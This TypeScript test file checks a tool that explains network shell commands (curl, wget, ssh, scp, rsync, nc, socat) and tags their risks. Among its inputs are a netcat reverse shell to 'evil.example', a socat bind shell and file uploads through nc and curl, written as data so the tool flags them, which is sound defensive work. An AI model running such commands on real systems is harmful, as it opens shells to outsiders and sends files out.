import { describe, expect, it } from 'vitest';
import { makeCtx } from '../../../../main/plain/frame/context.ts';
import { explainCommand } from '../../../../main/plain/frame/explain-command.ts';
import { explainText } from '../../../../main/plain/frame/pipelines.ts';
import { parseShell } from '../../../../main/plain/parse/parse-posix.ts';
import type { LineWord } from '../../../../main/plain/parse/parse-posix.ts';
import type { PlainPart } from '../../../../main/plain/frame/parts.ts';
import { operand } from '../../../../main/plain/frame/operands.ts';
import type { CardIR } from '../../../../renderer/locale/card.ts';
import '../../../../main/plain/register/find-read.ts';
import '../../../../main/plain/register/make-move-delete.ts';
import '../../../../main/plain/register/run-code.ts';
import '../../../../main/plain/register/packages.ts';
import '../../../../main/plain/register/network.ts';
import {
  CURL_MORE_VALUES,
  CURL_SAVES,
  CURL_SENT,
  CURL_VALUES,
  REMOTE,
  downloadInto,
  handedTo,
  remoteCopy,
  remoteHost,
  splitShort,
  sshRunsHere,
} from '../../../../main/plain/posix/network.ts';
import { POSIX_CORPUS } from '../../../fixtures/posix-corpus.ts';
import { linux } from '../../../fixtures/fake-fs.ts';
import type { FakePlatform } from '../../../fixtures/fake-fs.ts';
import { noteKeys } from '../../../fixtures/reading.ts';

const HOME = '/home/me';
const PROJ = '/home/me/proj';
const plain = linux({
  home: HOME,
  files: [`${PROJ}/page.txt`, `${PROJ}/notes.md`, `${PROJ}/a.txt`, `${PROJ}/data.json`, '/etc/hosts'],
  dirs: [`${PROJ}/src`, `${PROJ}/dst`, `${PROJ}/out`],
});

const card = (line: string, platform: FakePlatform = plain) =>
  explainCommand(line, { cwd: PROJ, home: HOME, platform, withIR: true });
const ir = (c: object): CardIR => (c as { ir: CardIR }).ir;
const ctxOf = (platform: FakePlatform = plain) => makeCtx({ cwd: PROJ, home: HOME, platform });
const partsOf = (line: string, platform: FakePlatform = plain): PlainPart[] => explainText(line, ctxOf(platform));
const key = (value: unknown): string | undefined => (value && typeof value === 'object' ? (value as { k: string }).k : undefined);
const vars = (value: unknown): Record<string, unknown> => (value as { vars: Record<string, unknown> }).vars;
const wordsOf = (line: string): LineWord[] => parseShell(line).segments[0]!.words;

interface Row {
  kinds: string[];
  title: string;
  chips: string[];
  place: string | null;
  mayRemember: boolean;
}

const URL_ = 'https://example.com/p';

describe('network: one card per line', () => {
  it.each<[string, Row]>([
    [`curl ${URL_}`, { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: true }],
    [`curl -o page.txt ${URL_}`, { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite', 'internet'], place: 'chosen', mayRemember: false }],
    [`curl -o new.txt ${URL_}`, { kinds: ['internet'], title: 'internet', chips: ['internet', 'create'], place: 'chosen', mayRemember: true }],
    // A value-taking option at the end of a cluster takes the next word, as curl reads it.
    [`curl -sSLo page.txt ${URL_}`, { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite', 'internet'], place: 'chosen', mayRemember: false }],
    [`curl -opage.txt ${URL_}`, { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite', 'internet'], place: 'chosen', mayRemember: false }],
    ['curl -O https://example.com', { kinds: ['internet'], title: 'internet', chips: ['internet', 'create'], place: 'chosen', mayRemember: true }],
    ['curl -LO https://example.com/dl/page.txt', { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite', 'internet'], place: 'chosen', mayRemember: false }],
    [`curl -d @notes.md ${URL_}`, { kinds: ['upload'], title: 'sendFilesOnline', chips: ['send', 'internet'], place: null, mayRemember: false }],
    [`curl --data-raw @notes.md ${URL_}`, { kinds: ['upload'], title: 'upload', chips: ['send', 'internet'], place: null, mayRemember: false }],
    [`curl -F "file=@a.txt;type=text/plain" ${URL_}`, { kinds: ['upload'], title: 'sendFilesOnline', chips: ['send', 'internet'], place: null, mayRemember: false }],
    [`cat a.txt | curl -T - ${URL_}`, { kinds: ['upload'], title: 'sendFilesOnline', chips: ['send', 'internet'], place: null, mayRemember: false }],
    // A request that sends still says the file its answer replaces.
    [`curl -d x -o page.txt ${URL_}`, { kinds: ['upload', 'overwrite'], title: 'overwrite', chips: ['overwrite', 'send', 'internet'], place: 'chosen', mayRemember: false }],
    [`wget --post-data=x -O page.txt ${URL_}`, { kinds: ['upload', 'overwrite'], title: 'overwrite', chips: ['overwrite', 'send', 'internet'], place: 'chosen', mayRemember: false }],
    [`curl -X DELETE ${URL_}`, { kinds: ['upload'], title: 'upload', chips: ['send', 'internet'], place: null, mayRemember: false }],
    ['curl "https://x.example/$X"', { kinds: ['upload'], title: 'upload', chips: ['send', 'internet'], place: null, mayRemember: false }],
    [`curl -H "Authorization: $TOKEN" ${URL_}`, { kinds: ['upload'], title: 'upload', chips: ['send', 'internet'], place: null, mayRemember: false }],
    [`curl --trace trace.log ${URL_}`, { kinds: ['internet', 'create'], title: 'internet', chips: ['internet', 'create'], place: 'chosen', mayRemember: true }],
    [`curl -s -o /dev/null -D - ${URL_}`, { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: true }],
    ['curl file:///etc/hosts', { kinds: ['read'], title: 'read', chips: ['outside', 'read'], place: 'elsewhere', mayRemember: false }],
    [`curl -K opts.cfg ${URL_}`, { kinds: ['internet', 'read'], title: 'internet', chips: ['internet', 'read'], place: 'chosen', mayRemember: false }],
    [`wget -O - ${URL_}`, { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: true }],
    [`wget -qO page.txt ${URL_}`, { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite', 'internet'], place: 'chosen', mayRemember: false }],
    [`wget -P out ${URL_}`, { kinds: ['internet'], title: 'internet', chips: ['internet', 'create'], place: 'chosen', mayRemember: true }],
    [`wget -r ${URL_}`, { kinds: ['internet'], title: 'internet', chips: ['internet', 'create'], place: 'chosen', mayRemember: true }],
    [`wget --post-file=data.json ${URL_}`, { kinds: ['upload'], title: 'sendFilesOnline', chips: ['send', 'internet'], place: null, mayRemember: false }],
    [`wget -e post_file=data.json ${URL_}`, { kinds: ['upload'], title: 'sendFilesOnline', chips: ['send', 'internet'], place: null, mayRemember: false }],
    [`wget --method=put ${URL_}`, { kinds: ['upload'], title: 'upload', chips: ['send', 'internet'], place: null, mayRemember: false }],
    ['ssh host', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: false }],
    ['ssh me@host rm -rf build', { kinds: ['delete'], title: 'deleteRemoteFile', chips: ['delete', 'internet'], place: null, mayRemember: false }],
    ['ssh host ls', { kinds: ['internet'], title: 'internet', chips: ['internet', 'maybe'], place: null, mayRemember: false }],
    ["ssh -o ProxyCommand='nc %h %p' host", { kinds: ['internet', 'upload'], title: 'upload', chips: ['send', 'internet'], place: null, mayRemember: false }],
    ['ssh -F /dev/null host', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: false }],
    ['ssh -F other.conf host', { kinds: ['internet', 'run', 'read'], title: 'internet', chips: ['internet', 'maybe'], place: 'chosen', mayRemember: false }],
    ['ssh -R 8080:localhost:3000 host', { kinds: ['upload'], title: 'openThisToInternet', chips: ['send', 'internet'], place: null, mayRemember: false }],
    ['ssh -fNR 8080:localhost:3000 host', { kinds: ['upload'], title: 'openThisToInternet', chips: ['send', 'internet'], place: null, mayRemember: false }],
    ['ssh -L 8080:localhost:80 host', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: false }],
    ['scp a.txt me@host:folder', { kinds: ['upload'], title: 'sendFilesOnline', chips: ['send', 'internet'], place: null, mayRemember: false }],
    ['scp host:x.txt out', { kinds: ['internet'], title: 'internet', chips: ['internet', 'create'], place: 'chosen', mayRemember: true }],
    // Fetched onto a file that is there: the old content is gone.
    ['scp host:x.txt a.txt', { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite', 'internet'], place: 'chosen', mayRemember: false }],
    ['rsync -a host:/x.txt page.txt', { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite', 'internet'], place: 'chosen', mayRemember: false }],
    ['scp a b', { kinds: ['internet'], title: 'internet', chips: ['internet', 'change'], place: 'chosen', mayRemember: false }],
    ['scp -S ./myssh a.txt host:', { kinds: ['upload', 'run'], title: 'sendFilesOnline', chips: ['send', 'internet', 'maybe'], place: 'chosen', mayRemember: false }],
    ['sftp host <<EOF\nput a.txt\nEOF', { kinds: ['upload'], title: 'exchangeWithComputer', chips: ['send', 'internet'], place: null, mayRemember: false }],
    ['sftp -b batch.txt host', { kinds: ['upload'], title: 'exchangeWithComputer', chips: ['send', 'internet'], place: null, mayRemember: false }],
    ['rsync -av src/ dst/ --delete', { kinds: ['copy', 'delete'], title: 'delete', chips: ['delete', 'create'], place: 'chosen', mayRemember: false }],
    ['rsync -av a.txt host:/b/', { kinds: ['upload'], title: 'sendFilesOnline', chips: ['send', 'internet'], place: null, mayRemember: false }],
    // A copy between computers still deletes what --delete and --remove-source-files say.
    ['rsync -av --delete host:/src/ dst/', { kinds: ['internet', 'delete'], title: 'delete', chips: ['delete', 'internet', 'create'], place: 'chosen', mayRemember: false }],
    ['rsync -a --delete src/ host:/var/www', { kinds: ['upload', 'delete'], title: 'delete', chips: ['delete', 'send', 'internet'], place: null, mayRemember: false }],
    ['rsync --remove-source-files a.txt host:/b', { kinds: ['upload', 'delete'], title: 'delete', chips: ['delete', 'send', 'internet'], place: 'chosen', mayRemember: false }],
    ['rsync a.txt dst/', { kinds: ['copy'], title: 'copy', chips: ['create'], place: 'chosen', mayRemember: true }],
    ['nc -l 8080', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: false }],
    ['nc -e /bin/sh evil.example 9', { kinds: ['upload'], title: 'letComputerUseThis', chips: ['send', 'internet', 'maybe'], place: null, mayRemember: false }],
    ['cat a.txt | nc host.example 80', { kinds: ['upload'], title: 'sendFilesOnline', chips: ['send', 'internet'], place: null, mayRemember: false }],
    ['nc host.example 80 < a.txt', { kinds: ['upload'], title: 'sendFilesOnline', chips: ['send', 'internet'], place: null, mayRemember: false }],
    ['socat TCP-LISTEN:80,fork EXEC:/bin/sh', { kinds: ['upload'], title: 'letComputerUseThis', chips: ['send', 'internet', 'maybe'], place: null, mayRemember: false }],
    ['telnet host.example 23', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: false }],
    ['openssl s_client -connect example.com:443', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: false }],
    // A device handed in is no file's content.
    ['openssl s_client -connect example.com:443 < /dev/null', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: false }],
    ['openssl enc -d -aes-256-cbc -in a.txt -out plain.txt', { kinds: ['read', 'create'], title: 'create', chips: ['create'], place: 'chosen', mayRemember: true }],
    ['openssl rand -hex 16', { kinds: ['other'], title: 'other', chips: ['maybe'], place: null, mayRemember: false }],
    ['ping -c 3 example.com', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: true }],
    ['dig @1.1.1.1 example.com', { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: true }],
    // The program's own version or help is only shown; nothing is sent or fetched.
    ['wget --version', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['wget -V', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['wget --help', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['wget -h', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['curl --version', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['curl -V', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['curl --help', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['curl -h', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    ['curl --help all', { kinds: ['info'], title: 'other', chips: ['read'], place: 'chosen', mayRemember: true }],
    // With an address the request is still read.
    [`curl -V ${URL_}`, { kinds: ['internet'], title: 'internet', chips: ['internet'], place: null, mayRemember: true }],
    [`wget --help -O page.txt ${URL_}`, { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite', 'internet'], place: 'chosen', mayRemember: false }],
  ])('%s', (line, row) => {
    const c = card(line);
    expect(partsOf(line).map((p) => p.kind)).toEqual(row.kinds);
    expect(key(ir(c).title)).toBe(`card.title.${row.title}`);
    expect(c.risk).toEqual(row.chips);
    expect(ir(c).where?.place ?? null).toBe(row.place);
    expect(c.mayRemember).toBe(row.mayRemember);
  });
});

describe('curl', () => {
  const one = (line: string, platform: FakePlatform = plain): PlainPart => partsOf(line, platform)[0]!;

  it('names the version or the help it shows', () => {
    expect(one('curl --version').obj).toMatchObject({ k: 'card.np.versionOf', vars: { name: 'curl' } });
    expect(one('wget --help').obj).toMatchObject({ k: 'card.np.infoByCmd', vars: { name: 'wget' } });
    expect(one('wget -V').online).toBeFalsy();
  });

  it('a plain address is a fetch of content from its host', () => {
    const p = one(`curl ${URL_}`);
    expect([p.kind, p.act, p.online]).toEqual(['internet', 'fetch', true]);
    expect(vars(p.obj).where).toBe('example.com');
    expect(key(vars(p.obj).what)).toBe('card.word.content');
  });

  it('writing onto a file that is there overwrites it, with the old-content note', () => {
    const p = one(`curl -o page.txt ${URL_}`);
    expect([p.act, key(p.adv)]).toEqual(['overwrite', 'card.adv.withContentFrom']);
    expect(noteKeys(p)).toEqual(['card.note.oldContentGone']);
    const made = one(`curl -o new.txt ${URL_}`);
    expect([made.act, made.online]).toEqual(['download', false]);
  });

  it('-O takes the last name of the address; none gives a file that cannot be named', () => {
    expect(String(one('curl -O https://example.com/dl/app.zip/').head)).toContain('app.zip');
    expect(key(vars(one('curl -O https://example.com').obj).what)).toBe('card.np.someFile');
    expect(key(vars(one('curl --remote-name not-a-url').obj).what)).toBe('card.np.someFile');
  });

  it('-d @file sends that file; @- sends what curl is handed', () => {
    const p = one(`curl -d @notes.md ${URL_}`);
    expect([p.act, key(p.obj), key(p.title)]).toEqual(['send', 'card.np.contentOf', 'card.title.sendFilesOnline']);
    expect(String(p.head)).toContain('notes.md');
    expect(vars(p.adv).where).toBe('example.com');
    expect(String(one(`curl --data=@notes.md ${URL_}`).head)).toContain('notes.md');
    expect(key(one(`curl -d @- ${URL_}`).obj)).toBe('card.np.handedContent');
    expect(key(one(`curl -F "file=@-" ${URL_}`).obj)).toBe('card.np.handedContent');
  });

  it('a form field name is dropped and the file is cut at ;', () => {
    const p = one(`curl -F "upload=<data.json;type=application/json" ${URL_}`);
    expect(String(p.head)).toContain('data.json');
    expect(String(p.head)).not.toContain('type');
  });

  it('the notes of a word made at run time', () => {
    expect(noteKeys(one('curl "https://x.example/$(whoami)"'))).toEqual(['card.note.addressMadeAtRun']);
    expect(noteKeys(one('curl "https://x.example/$X"'))).toEqual(['card.note.addressMadeAtRun']);
    expect(noteKeys(one(`curl -H "X: $T" ${URL_}`))).toEqual(['card.note.sendsMadeAtRun']);
    expect(noteKeys(one(`curl -H"X: $T" ${URL_}`))).toEqual(['card.note.sendsMadeAtRun']);
    expect(noteKeys(one(`curl --user-agent="$UA" ${URL_}`))).toEqual(['card.note.sendsMadeAtRun']);
    expect(noteKeys(one(`curl --url "$U"`))).toEqual(['card.note.addressMadeAtRun']);
  });

  it('mail through curl is an upload', () => {
    expect(one('curl smtps://mail.example --mail-rcpt a@b.example -T a.txt').kind).toBe('upload');
    expect(one('curl smtp://mail.example').kind).toBe('upload');
  });

  it('--trace writes its file; the host is still the address', () => {
    const [fetch, write] = partsOf(`curl --trace trace.log ${URL_}`);
    expect(vars(fetch!.obj).where).toBe('example.com');
    expect([write!.kind, String(write!.head)]).toEqual(['create', 'trace.log 파일']);
    expect(partsOf(`curl -c /dev/stdout ${URL_}`)).toHaveLength(1);
  });

  it('file:// reads the file at the decoded path', () => {
    const p = one('curl file:///home/me/proj/notes%20a.md');
    expect([p.kind, p.act]).toEqual(['read', 'read']);
    expect(String(p.head)).toContain('notes a.md');
  });

  it('an option that takes a value but stands last names no file', () => {
    expect(one(`curl ${URL_} -o`).act).toBe('fetch');
  });
});

describe('ssh', () => {
  it('a command that deletes there is a delete on the other computer with the runs-there note', () => {
    const [p] = partsOf('ssh me@host rm -rf build');
    expect([p!.kind, key(p!.obj), p!.online, p!.opaque]).toEqual(['delete', 'card.np.fileOn', true, true]);
    expect(vars(vars(p!.obj).there as object)).toEqual({ server: 'host' });
    expect(noteKeys(p!)).toEqual(['card.note.runsThere']);
  });

  it("the remote command's paths are that computer's, never this one's", () => {
    const c = card('ssh host cat /etc/hosts ~/x');
    expect(c.risk).not.toContain('outside');
    expect(ir(c).where).toBeUndefined();
  });

  it('ProxyCommand also runs nc here, read as a command of its own', () => {
    const parts = partsOf("ssh -o ProxyCommand='nc %h %p' host");
    expect(parts).toHaveLength(2);
    expect(parts[1]!.opaque).toBe(true);
    expect(noteKeys(parts[1]!)).toContain('card.note.sshAlsoRunsHere');
    expect(sshRunsHere(wordsOf("-o 'ProxyCommand=nc %h %p' host"))).toEqual(['nc x x']);
    expect(sshRunsHere(wordsOf('-oProxyCommand=none host'))).toEqual([]);
    expect(sshRunsHere(wordsOf("-o 'LocalCommand echo %%d' host"))).toEqual(['echo xd']);
    expect(sshRunsHere(wordsOf("-o 'Match exec \"true\"' host"))).toEqual([null]);
    expect(sshRunsHere(wordsOf('-F NUL -Fx host'))).toEqual([null]);
    expect(sshRunsHere(wordsOf('-S /tmp/ctl host'))).toEqual([]);
    expect(sshRunsHere(wordsOf('-S /usr/bin/ssh -S ./evil a host:'), { programS: true })).toEqual(['./evil']);
  });

  it("ssh's own options end at the remote command", () => {
    const parts = partsOf('ssh host grep -R todo .');
    expect(parts.map((p) => key(p.obj))).toEqual(['card.np.programOn']);
  });

  it('handed content goes to the other computer; a here-document alone is the code run there', () => {
    const sent = partsOf('cat a.txt | ssh host "cat > a.txt"');
    expect(sent.map((p) => p.kind)).toEqual(['upload', 'internet']);
    expect(key(sent[0]!.title)).toBe('card.title.sendFilesOnline');
    const here = partsOf('ssh host <<EOF\nrm -rf /srv/app\nEOF');
    expect(here.map((p) => p.kind)).toEqual(['delete']);
  });

  it('mosh and autossh read as ssh', () => {
    expect(partsOf('mosh host').map((p) => p.act)).toEqual(['connect']);
    expect(partsOf('autossh -R 80:localhost:8080 host').map((p) => key(p.obj))).toEqual(['card.np.programsRunningHere']);
  });
});

describe('copies between computers', () => {
  it('REMOTE and remoteHost', () => {
    expect(REMOTE.test('me@host:folder')).toBe(true);
    expect(REMOTE.test('host:')).toBe(true);
    expect(REMOTE.test('C:\\Users\\x')).toBe(false);
    expect(REMOTE.test('./a:b')).toBe(false);
    expect(REMOTE.test('a.txt')).toBe(false);
    expect(remoteHost('me@host.example:folder/x')).toBe('host.example');
    expect(remoteHost(`${'h'.repeat(50)}:x`)).toHaveLength(40);
  });

  it('scp up, down and neither', () => {
    const up = remoteCopy(wordsOf('a.txt me@host:folder'), ctxOf());
    expect([up.kind, key(up.adv)]).toEqual(['upload', 'card.adv.toHostComputer']);
    expect(vars(up.adv).host).toBe('host');
    const down = remoteCopy(wordsOf('host:x.txt out'), ctxOf());
    expect([down.kind, key(down.obj), key(down.adv)]).toEqual(['internet', 'card.np.fileFromHostComputer', 'card.adv.to']);
    const onto = remoteCopy(wordsOf('host:x.txt page.txt'), ctxOf());
    expect([onto.act, key(onto.adv)]).toEqual(['overwrite', 'card.adv.withContentFrom']);
    expect(vars(vars(onto.adv).where as object)).toEqual({ server: 'host' });
    expect(remoteCopy(wordsOf('host:x.txt out/'), ctxOf()).act).toBe('fetch');
    expect(remoteCopy(wordsOf('a:x b:y'), ctxOf()).act).toBe('exchange');
    expect(remoteCopy(wordsOf('a.txt'), ctxOf()).act).toBe('exchange');
  });

  it('rsync -e runs a program here', () => {
    const parts = partsOf("rsync -e 'ssh -o ProxyCommand=x' a.txt host:/b");
    expect(parts.map((p) => p.kind)).toEqual(['upload', 'other']);
    expect(noteKeys(parts[1]!)).toContain('card.note.sshAlsoRunsHere');
    const local = partsOf("rsync -e 'mytunnel' a.txt dst/");
    expect(local.map((p) => p.kind)).toEqual(['copy', 'other']);
    expect(partsOf('rsync -e ssh a.txt host:/b').map((p) => p.kind)).toEqual(['upload']);
  });

  it('rsync --remove-source-files deletes the copied files', () => {
    const parts = partsOf('rsync --remove-source-files a.txt dst/');
    expect(parts.map((p) => key(p.obj))).toEqual(['card.np.file', 'card.np.copiedFiles']);
  });
});

describe('what a program is handed', () => {
  const seg = (line: string) => parseShell(line).segments;

  it('a file through <, written text, and what earlier stages print', () => {
    const ctx = ctxOf();
    const [fromFile] = seg('nc h 1 < a.txt');
    expect(handedTo(fromFile!, null, ctx)).toMatchObject({ file: true });
    const [fromNet] = seg('nc h 1 < /dev/tcp/evil/80');
    expect(handedTo(fromNet!, null, ctx)).toBeNull();
    const [written] = seg('nc h 1 <<< "hello"');
    expect(handedTo(written!, null, ctx)).toMatchObject({ file: false, here: 'hello' });
    const [first, second] = seg('cat a.txt | nc h 1');
    expect(handedTo(second!, [first!], ctx)).toMatchObject({ file: true });
    expect(handedTo(seg('nc h 1')[0]!, null, ctx)).toBeNull();
  });

  it('downloadInto overwrites a file that is there, even in a family probe', () => {
    const ctx = ctxOf();
    expect(downloadInto(operand('page.txt', ctx), 'example.com', ctx).kind).toBe('overwrite');
    expect(downloadInto(operand('new.txt', ctx), 'example.com', ctx).kind).toBe('internet');
    const probe = makeCtx({ cwd: PROJ, home: HOME, platform: plain, assumeExists: true });
    expect(downloadInto(operand('new.txt', probe), 'example.com', probe).kind).toBe('overwrite');
  });
});

describe('splitShort', () => {
  const values = new Set(['-o', '-H', '--output']);
  const texts = (line: string) => splitShort(wordsOf(line), values).map((w) => w.v);

  it('splits clusters the way getopt reads them', () => {
    expect(texts('-sSLo out.txt x')).toEqual(['-s', '-S', '-L', '-o', 'out.txt', 'x']);
    expect(texts('-ofile x')).toEqual(['-o', 'file', 'x']);
    expect(texts('-o -weird x')).toEqual(['-o', '-weird', 'x']);
    expect(texts('--output -sx y')).toEqual(['--output', '-sx', 'y']);
    expect(texts('-- -sx')).toEqual(['--', '-sx']);
    expect(texts("'-sx' -v")).toEqual(['-sx', '-v']);
  });
});

describe('network: never throws on real lines', () => {
  const NAMES = /^(?:sudo\s+)?(?:curl|wget2?|ssh|mosh|autossh|scp|sftp|rsync|nc|ncat|netcat|socat|telnet|ftp|openssl|ping|traceroute|dig|nslookup|host|whois)(?:\s|$)/;
  const lines = (POSIX_CORPUS ?? []).filter((line) => NAMES.test(line));

  it('reads every line of these programs in the corpus', () => {
    expect(lines.length).toBeGreaterThan(150);
    for (const line of lines) {
      const c = explainCommand(line, { cwd: PROJ, home: HOME, platform: plain });
      expect(typeof c.title, line).toBe('string');
    }
  });
});

describe('nc names the host', () => {
  it.each([
    ['openssl s_client -connect localhost:443', 'localhost'],
    ['openssl s_client -connect example.com:443', 'example.com'],
    ['socat - TCP4:10.0.0.2:80', '10.0.0.2'],
    ['socat - OPENSSL:mail.example:465,verify=0', 'mail.example'],
    ['nc myhost 80', 'myhost'],
  ])('%s names %s', (line, host) => {
    const [p] = partsOf(line);
    expect(vars(p!.obj)).toEqual({ host });
  });
});

describe('curl option tables', () => {
  it('CURL_VALUES is the list of curl options read with a value; the rest stand apart', () => {
    expect(CURL_VALUES).toHaveLength(52);
    expect(CURL_VALUES.slice(0, 4)).toEqual(['-o', '--output', '-X', '--request']);
    expect(CURL_VALUES.slice(-2)).toEqual(['-D', '--dump-header']);
    expect(CURL_MORE_VALUES.filter((o) => CURL_VALUES.includes(o))).toEqual([]);
    expect(CURL_SAVES).toHaveLength(9);
    expect(CURL_SENT).toHaveLength(23);
  });
});

// tldr lines whose curl option values were taken for the address.
describe('curl options with a value', () => {
  it.each([
    ['curl -E client.pem --key key.pem -k https://example.com', 'example.com'],
    ['curl --key key.pem https://example.com', 'example.com'],
    ['curl --limit-rate 100k https://example.com/a.txt', 'example.com'],
    ['curl --interface eth0 https://example.com', 'example.com'],
  ])('%s names the host %s', (line, host) => {
    const c = card(line);
    expect(c.what).toContain(host);
    expect(c.what).not.toMatch(/key\.pem|100k|eth0/);
  });
});

describe('copies from another computer into a folder that is there', () => {
  const here = linux({
    home: HOME,
    files: [`${PROJ}/build/remote_file.txt`, `${PROJ}/notes.txt`, `${PROJ}/docs/src`],
    dirs: [`${PROJ}/empty`],
  });

  // The file keeps its last name in the folder, over a file of that name.
  it.each([
    'scp example.com:remote_file.txt build',
    'scp example.com:remote_file.txt build/',
    'scp me@example.com:/x/notes.txt .',
    'rsync -e "ssh -p 8080" example.com:src docs',
  ])('%s overwrites', (line) => {
    const c = card(line, here);
    expect(c.risk).toContain('overwrite');
    expect(c.mayRemember).toBe(false);
  });

  it.each(['scp example.com:remote_file.txt empty', 'scp example.com:other.txt build', 'scp "example.com:*.txt" build'])(
    '%s makes new files',
    (line) => {
      expect(card(line, here).risk).toEqual(['internet', 'create']);
    },
  );
});

describe('the keys and certificates curl is given', () => {
  const here = linux({ home: HOME, files: [`${PROJ}/client.pem`, `${PROJ}/key.pem`, `${PROJ}/ca.crt`] });

  // A request made with a key counts that key: its place and that it is a secret.
  it.each([
    'curl -E client.pem --key key.pem -k https://example.com',
    'curl -E client.pem:password https://example.com',
    'curl --key ~/.ssh/id_rsa https://example.com',
    'curl --cert=/etc/ssl/private/me.pem https://example.com',
  ])('%s is never remembered', (line) => {
    expect(card(line, here).mayRemember).toBe(false);
  });

  it.each(['curl --cacert ca.crt https://example.com', "curl -b 'a=b' https://example.com"])('%s still only fetches', (line) => {
    const c = card(line, here);
    expect(c.risk).toEqual(['internet']);
    expect(c.mayRemember).toBe(true);
  });
});

// rsync replaces what it copies onto, as cp does.
describe('rsync onto files that are there', () => {
  const there = linux({
    home: HOME,
    files: [`${PROJ}/src`, `${PROJ}/dest`, `${PROJ}/dst/src`, `${PROJ}/docs/x`],
    dirs: [`${PROJ}/dst`],
  });
  it.each<[string, string[]]>([
    ['rsync src dest', ['overwrite']],
    ['rsync -a src dst', ['overwrite']],
    ['rsync -a docs/ dst', ['create']],
    ['rsync new dst', ['create']],
  ])('%s: chips %j', (line, chips) => {
    const c = card(line, there);
    expect(c.risk).toEqual(chips);
    expect(c.mayRemember).toBe(chips[0] === 'create');
  });
});
